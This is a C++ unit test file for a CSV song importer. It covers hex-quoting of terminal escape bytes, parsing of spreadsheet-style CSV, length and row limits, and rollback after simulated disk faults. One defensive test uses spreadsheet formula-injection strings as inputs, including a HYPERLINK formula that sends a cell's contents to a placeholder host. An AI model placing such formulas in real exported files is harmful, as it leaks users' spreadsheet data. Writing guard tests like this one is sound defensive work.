// SPDX-License-Identifier: MIT
// Songs in bulk from a CSV file: what import holds stays bounded whatever
// the file's length, its messages carry no byte of the file as a control,
// and a refused import leaves the folder as it was found.

#include "song_bulk.h"

#include <gtest/gtest.h>

#include <cerrno>
#include <cstdio>
#include <filesystem>
#include <string>

#include "csv.h"
#include "file_faults.h"
#include "temp_dir.h"

namespace {

namespace fs = std::filesystem;

constexpr const char* kHeader = "level,title,clue,lyrics\n";

TEST(PlanImport, QuotesABadFieldWithItsControlBytesAsHex) {
  struct Case {
    const char* what;
    std::string level;
    std::string quoted;
  };
  const Case cases[] = {
      {"escape sequences", "\x1b[31m\x1b]0;x\x07", "\\x1B[31m\\x1B]0;x\\x07"},
      {"DEL and a tab", "a\x7f\tb", "a\\x7F\\x09b"},
      {"a byte that is not UTF-8 (a C1 CSI)", "\x9b" "2J", "\\x9B2J"},
      {"C1 CSI written as UTF-8", "\xc2\x9b" "2J", "\\xC2\\x9B2J"},
      {"letters beyond ASCII stay", "caf\xc3\xa9", "caf\xc3\xa9"},
      {"the first 20 characters", std::string(30, 'z'), std::string(20, 'z')},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    ImportPlan plan;
    EXPECT_FALSE(PlanImport(std::string(kHeader) + "\"" + c.level + "\",t,c,l\n", plan));
    ASSERT_EQ(plan.faults.size(), 1u);
    EXPECT_EQ(plan.faults[0], "line 2: the level is \"" + c.quoted + "\", not 1 to 5");
  }
}

// CSV as spreadsheets write it: header names in any case, the separator of
// the header row (a semicolon or a tab in many locales), blanks around the
// level, the empty rows left at the end.
TEST(PlanImport, TakesSpreadsheetCsvAsSpreadsheetsWriteIt) {
  struct Case {
    const char* what;
    std::string text;
  };
  const Case cases[] = {
      {"names in other case", "Number,Level,TITLE,Clue,Lyrics\r\n1,2,Title,A clue,Some lyrics\r\n"},
      {"semicolons, a comma inside a text", "number;level;title;clue;lyrics\n1;2;Title;A clue;Some lyrics\n;;;;\n"},
      {"tabs", "level\ttitle\tclue\tlyrics\n2\tTitle\tA clue\tSome lyrics\n"},
      {"blanks around the level, empty rows", "level,title,clue,lyrics\n 2 ,Title,A clue,Some lyrics\n,,,\n\n,,,\n"},
      {"blanks around header names", "\xEF\xBB\xBF level , title,clue ,lyrics\n2,Title,A clue,Some lyrics\n"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    ImportPlan plan;
    ASSERT_TRUE(PlanImport(c.text, plan)) << (plan.faults.empty() ? "" : plan.faults[0]);
    ASSERT_EQ(plan.songs.size(), 1u);
    SongRecord song = plan.songs[0];
    UnscrambleText(song.Title);
    UnscrambleText(song.Clue);
    EXPECT_EQ(song.Level, '2');
    EXPECT_EQ(song.Title.View(), "Title");
    EXPECT_EQ(song.Clue.View(), "A clue");
  }
  // A semicolon file whose texts hold commas keeps them; a row that is not
  // empty still needs all its fields.
  ImportPlan plan;
  EXPECT_TRUE(PlanImport("level;title;clue;lyrics\n1;Oh, my;a, b;c\n", plan));
  SongRecord song = plan.songs.at(0);
  UnscrambleText(song.Title);
  EXPECT_EQ(song.Title.View(), "Oh, my");
  EXPECT_FALSE(PlanImport("level,title,clue,lyrics\n,,x,\n", plan));
  EXPECT_EQ(plan.faults.at(0), "line 2: the level is \"\", not 1 to 5");
}

// Each text at its capacity in characters, letters of two UTF-8 bytes
// among them, is taken whole; one more is refused.
TEST(PlanImport, TakesEachTextUpToItsCapacityExactly) {
  auto text = [](std::size_t characters) {
    std::string t;
    for (std::size_t i = 0; i < characters; ++i) t += i % 2 == 0 ? "\xc3\xa9" : "x";  // é, x, ...
    return t;
  };
  auto stored = [](std::size_t characters) {
    std::string t;
    for (std::size_t i = 0; i < characters; ++i) t += i % 2 == 0 ? '\x82' : 'x';  // é in code page 437
    return t;
  };
  struct Case {
    const char* what;
    std::size_t title, clue, lyrics;
    const char* fault;  // nullptr: taken
  };
  const Case cases[] = {
      {"a title of 75", 75, 1, 1, nullptr},
      {"a title of 76", 76, 1, 1, "line 2: the title has 76 characters, more than its 75"},
      {"a clue of 160", 1, 160, 1, nullptr},
      {"a clue of 161", 1, 161, 1, "line 2: the clue has 161 characters, more than its 160"},
      {"lyrics of 160", 1, 1, 160, nullptr},
      {"lyrics of 161", 1, 1, 161, "line 2: the lyrics has 161 characters, more than its 160"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    ImportPlan plan;
    const std::string row = "1," + text(c.title) + "," + text(c.clue) + "," + text(c.lyrics) + "\n";
    EXPECT_EQ(PlanImport(std::string(kHeader) + row, plan), c.fault == nullptr);
    if (c.fault != nullptr) {
      ASSERT_EQ(plan.faults.size(), 1u);
      EXPECT_EQ(plan.faults[0], c.fault);
      continue;
    }
    ASSERT_EQ(plan.songs.size(), 1u);
    SongRecord song = plan.songs[0];
    UnscrambleText(song.Title);
    UnscrambleText(song.Clue);
    UnscrambleText(song.Lyrics);
    EXPECT_EQ(song.Title.View(), stored(c.title));
    EXPECT_EQ(song.Clue.View(), stored(c.clue));
    EXPECT_EQ(song.Lyrics.View(), stored(c.lyrics));
  }
}

TEST(PlanImport, HoldsNoMoreThanTheSongNumbersAndTheFaultsToldHaveRoomFor) {
  std::string bad = kHeader;
  for (int i = 0; i < 60; ++i) bad += "9,t,c,l\n";
  ImportPlan plan;
  EXPECT_FALSE(PlanImport(bad, plan));
  EXPECT_EQ(plan.faults.size(), MostFaultsTold);
  EXPECT_EQ(plan.fault_count, 60);
  EXPECT_EQ(plan.faults.back(), "line 51: the level is \"9\", not 1 to 5");

  std::string many = kHeader;
  for (std::size_t i = 0; i < MostSongsImported + 5; ++i) many += "1,t,c,l\n";
  EXPECT_TRUE(PlanImport(many, plan));
  EXPECT_EQ(plan.songs.size(), MostSongsImported);
  EXPECT_EQ(plan.song_rows, static_cast<long>(MostSongsImported) + 5);
}

// Read a piece at a time, however small the pieces, the rows are those of
// the whole text, and so are the faults and their lines.
// A text that a spreadsheet would run as a formula gets an apostrophe
// before it, and loses it again on the way back; any other text is
// written as it is, apostrophes of its own included.
TEST(SpreadsheetField, NoTextIsAFormulaAndEveryTextComesBack) {
  struct Case {
    std::string text;
    std::string written;
  };
  const Case cases[] = {
      {"=HYPERLINK(\"http://x.invalid/?\"&A1,\"click\")", "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"click\"\")\""},
      {"+1+2", "'+1+2"},
      {"-3+4", "'-3+4"},
      {"@SUM(1+1)", "'@SUM(1+1)"},
      {"\tindented", "'\tindented"},
      {"\rcr", "\"'\rcr\""},
      {"'=already guarded", "''=already guarded"},
      {"''+two", "'''+two"},
      {"'quoted'", "'quoted'"},
      {"'", "'"},
      {"Don't stop", "Don't stop"},
      {"A = B", "A = B"},
      {"", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    std::string row;
    AppendSpreadsheetField(row, c.text);
    EXPECT_EQ(row, c.written);
    std::vector<CsvRow> rows;
    CsvError error;
    ASSERT_TRUE(ReadCsv(row + ",x\n", 4, 100, rows, error));
    ASSERT_EQ(rows.size(), 1u);
    EXPECT_EQ(SpreadsheetText(rows[0].fields[0]), c.text);
  }
}

TEST(CsvReader, GivesTheSameRowsWhateverThePieces) {
  const std::string texts[] = {
      "\xEF\xBB\xBFlevel,title\r\n1,\"a,\"\"b\"\"\r\nc\"\n\n2,x",
      "a,b\r\nc,\"open",
      "ok\r\nbad\rx\n",
  };
  for (const std::string& text : texts) {
    std::vector<CsvRow> whole;
    CsvError whole_error;
    const bool whole_ok = ReadCsv(text, 8, 64, whole, whole_error);
    for (std::size_t piece : {1, 2, 3, 7}) {
      SCOPED_TRACE(piece);
      std::size_t at = 0;
      CsvReader reader(
          [&](std::string& chunk) {
            chunk = text.substr(at, piece);
            at += chunk.size();
            return !chunk.empty();
          },
          8, 64);
      std::vector<CsvRow> rows;
      CsvRow row;
      while (reader.Next(row)) rows.push_back(row);
      ASSERT_EQ(rows.size(), whole.size());
      for (std::size_t r = 0; r < rows.size(); ++r) {
        EXPECT_EQ(rows[r].fields, whole[r].fields);
        EXPECT_EQ(rows[r].line, whole[r].line);
      }
      EXPECT_EQ(reader.Failed(), !whole_ok);
      EXPECT_EQ(reader.Error().line, whole_error.line);
      EXPECT_EQ(reader.Error().reason, whole_error.reason);
    }
  }
}

class ImportTest : public TempDirTest {
 protected:
  void TearDown() override {
    DisarmFileFaults();
    TempDirTest::TearDown();
  }
  int Import(const std::string& csv, bool replace = false) {
    WriteFile("songs.csv", csv);
    std::FILE* out = std::tmpfile();
    std::FILE* err = std::tmpfile();
    int code = ImportSongs("songs.csv", replace, out, err);
    std::fclose(out);
    std::fclose(err);
    return code;
  }
  std::vector<std::string> Names() const {
    std::vector<std::string> names;
    for (const auto& entry : fs::directory_iterator(dir_)) names.push_back(entry.path().filename().string());
    std::sort(names.begin(), names.end());
    return names;
  }
};

// No SONGS.DAT before, none after: refused for too many rows, or cut off by
// a full disk while the songs were written.
TEST_F(ImportTest, ARefusedImportMakesNoSongFile) {
  std::string many = kHeader;
  for (std::size_t i = 0; i < MostSongsImported + 1; ++i) many += "1,t,c,l\n";
  EXPECT_EQ(Import(many), 2);
  EXPECT_EQ(Names(), std::vector<std::string>{"songs.csv"});

  // A new file is made with its header and its songs, and synced once.
  ArmFileFault(FileCall::Sync, 1, ENOSPC);
  EXPECT_EQ(Import(std::string(kHeader) + "1,t,c,l\n"), 101);
  EXPECT_EQ(Names(), std::vector<std::string>{"songs.csv"});

  // A file that was there stays as it was; the copy kept of it first (its
  // sync is the first) stays too. A copy that cannot be kept changes
  // nothing.
  DisarmFileFaults();
  ASSERT_EQ(Import(std::string(kHeader) + "1,t,c,l\n"), 0);
  const std::string before = ReadFile("SONGS.DAT");
  ArmFileFault(FileCall::Sync, 2, ENOSPC);
  EXPECT_EQ(Import(std::string(kHeader) + "2,u,c,l\n"), 101);
  EXPECT_EQ(ReadFile("SONGS.DAT"), before);
  EXPECT_EQ(ReadFile("SONGS.BAK"), before);
  fs::remove("SONGS.BAK");
  ArmFileFault(FileCall::Sync, 1, ENOSPC);
  EXPECT_EQ(Import(std::string(kHeader) + "2,u,c,l\n"), 101);
  EXPECT_EQ(ReadFile("SONGS.DAT"), before);
  EXPECT_EQ(Names(), (std::vector<std::string>{"SONGS.DAT", "songs.csv"}));
}

// A replace cut short by a full disk leaves the library as it was, and no
// new version beside it.
TEST_F(ImportTest, AReplaceCutShortLeavesTheLibraryAsItWas) {
  ASSERT_EQ(Import(std::string(kHeader) + "1,t,c,l\n2,u,c,l\n"), 0);
  const std::string before = ReadFile("SONGS.DAT");
  for (FileCall call : {FileCall::Write, FileCall::Sync}) {
    ArmFileFault(call, 2, ENOSPC);  // the second is the new version's
    EXPECT_EQ(Import(std::string(kHeader) + "3,v,c,l\n", true), 101);
    DisarmFileFaults();
    EXPECT_EQ(ReadFile("SONGS.DAT"), before);
    EXPECT_EQ(Names(), (std::vector<std::string>{"SONGS.BAK", "SONGS.DAT", "songs.csv"}));
  }
  // The old file's close, once the new one is in place, cannot undo it:
  // the replace is done.
  ArmFileFault(FileCall::Close, 1, EIO);
  ASSERT_EQ(Import(std::string(kHeader) + "3,v,c,l\n", true), 0);
  EXPECT_EQ(ReadFile("SONGS.BAK"), before);
  EXPECT_EQ(ReadFile("SONGS.DAT").size(), 2u * SongRecordSize);
}

}  // namespace
